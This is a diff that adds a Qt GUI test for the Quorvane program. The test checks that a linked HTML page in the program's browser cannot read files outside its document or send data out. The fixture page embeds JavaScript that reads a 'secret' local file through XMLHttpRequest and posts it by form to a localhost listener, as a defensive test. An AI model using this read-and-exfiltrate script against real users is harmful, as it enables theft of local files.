@@ -2,7 +2,9 @@
 // The staged program with a title of the data store: a click on the jump of
 // the first page turns to the third page, and a click on the link there opens
 // a page of another title of the store. Following them changes no row. A web
-// link's question shows the item's name as written, markup and all.
+// link's question shows the item's name as written, markup and all. A page of
+// the document that a link shows in the program's browser reads no file
+// outside the document and sends nothing out.
 
 #include "document/scrivofile.h"
 #include "support/testenv.h"
@@ -13,7 +15,9 @@
 #include <QElapsedTimer>
 #include <QFile>
 #include <QProcess>
+#include <QHostAddress>
 #include <QSqlQuery>
+#include <QTcpServer>
 #include <QThread>
 #include <X11/keysym.h>
 
@@ -290,6 +294,87 @@ private slots:
         const QList<QVariantMap> rows = zt::xtest::readItemRows(path);
         QCOMPARE(rows.size(), 1);
         QCOMPARE(rows.at(0).value(QStringLiteral("name")).toString(), name);
+    }
+
+    void linkedPageReadsOnlyItsDocument()
+    {
+        QVERIFY2(QFileInfo(zt::xtest::stagedProgram()).isExecutable(), "no staged zt3");
+        const QString folder = TestEnv::freshDir(QStringLiteral("linkedpage"));
+        QVERIFY(QDir().mkpath(folder + QStringLiteral("/images")));
+        QVERIFY(QDir().mkpath(folder + QStringLiteral("/pages")));
+        const QString path = folder + QStringLiteral("/stranka.zt");
+        const QList<int> pages = actionitemsprogramPages(path, 1);
+        QCOMPARE(pages.size(), 1);
+        QImage icon(60, 60, QImage::Format_RGB32);
+        icon.fill(QColor(0, 200, 220));
+        QVERIFY(icon.save(folder + QStringLiteral("/images/odkaz.png")));
+        const QString secret = TestEnv::freshDir(QStringLiteral("secret")) + QStringLiteral("/secret.txt");
+        for (const auto &file : {qMakePair(folder + QStringLiteral("/images/vlastni.txt"), QByteArray("VLASTNI")),
+                                 qMakePair(secret, QByteArray("TAJNE"))}) {
+            QFile f(file.first);
+            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(file.second) == file.second.size());
+        }
+        QTcpServer listener;
+        QVERIFY(listener.listen(QHostAddress::LocalHost));
+        // The page reads what it can, shows it as its title and sends it out.
+        const QByteArray html = "<html><body><script>"
+                                "function rd(p) { try { var r = new XMLHttpRequest(); r.open('GET', p, false);"
+                                " r.send(); return r.responseText || 'nic'; } catch (e) { return 'nic'; } }"
+                                "var own = rd('../images/vlastni.txt');"
+                                "var secret = rd('" + QUrl::fromLocalFile(secret).toEncoded() + "');"
+                                "document.title = 'STRANKA ' + own + ' ' + secret;"
+                                "var f = document.createElement('form'); f.method = 'POST';"
+                                "f.action = 'http://127.0.0.1:" + QByteArray::number(listener.serverPort()) + "/';"
+                                "var i = document.createElement('input'); i.name = 's'; i.value = secret;"
+                                "f.appendChild(i); document.body.appendChild(f); f.submit();"
+                                "</script></body></html>";
+        const QString page = folder + QStringLiteral("/pages/stranka.html");
+        {
+            QFile f(page);
+            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(html) == html.size());
+        }
+        {
+            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("fixture"));
+            db.setDatabaseName(path);
+            QVERIFY(db.open());
+            actionitemsprogramIcon(db, pages.at(0), QStringLiteral("link"), QUrl::fromLocalFile(page).toString(),
+                                   QStringLiteral("images/odkaz.png"), 320, 160);
+            db.close();
+            db = QSqlDatabase();
+        }
+        QSqlDatabase::removeDatabase(QStringLiteral("fixture"));
+
+        zt::xtest::suppressAdminWarning();
+        const QString probe = TestEnv::freshDir(QStringLiteral("linkedprobe")) + QStringLiteral("/state.txt");
+        QProcess process;
+        QVERIFY(zt::xtest::startStaged(process, {QStringLiteral("-d"), path}, probe));
+        QMap<QString, QString> state = zt::xtest::waitForProbe(probe, QStringLiteral("startDone"), QStringLiteral("1"), 60000);
+        QCOMPARE(state.value(QStringLiteral("startDone")), QStringLiteral("1"));
+        XClient x;
+        const unsigned long window = x.waitForWindow(QStringLiteral("Quorvane - stranka.zt"), 10000);
+        QVERIFY2(window, "no window with the document's title");
+
+        const QPoint linkAt = actionitemsprogramWaitForColour(x, QColor(0, 200, 220));
+        QVERIFY2(!linkAt.isNull(), "the link is not on the screen");
+        QVERIFY(actionitemsprogramClick(x, linkAt));
+        zt::xtest::Keyboard keys;
+        QVERIFY2(zt::xtest::answerDialog(x, keys, QStringLiteral("Spuštění www prohlížeče"), QString()),
+                 "no question before the browser");
+
+        // The browser shows the page: it read its document's file, not the other.
+        const unsigned long browser = x.waitForWindow(QStringLiteral("STRANKA"), 20000);
+        QVERIFY2(browser, "the browser does not show the page");
+        zt::xtest::saveScreenshot(x, QStringLiteral("linkedpage.png"));
+        QCOMPARE(x.windowTitle(browser), QStringLiteral("STRANKA VLASTNI nic"));
+
+        QVERIFY(x.requestClose(browser));
+        QVERIFY(zt::xtest::waitUntilGone(x, QStringLiteral("STRANKA")));
+        QVERIFY(x.requestClose(window));
+        QVERIFY2(process.waitForFinished(30000), "the program did not end after its window was closed");
+        QCOMPARE(process.exitCode(), 0);
+        // The page's form went nowhere.
+        QVERIFY(!listener.hasPendingConnections());
+        QVERIFY(!listener.waitForNewConnection(0));
     }
 };
 
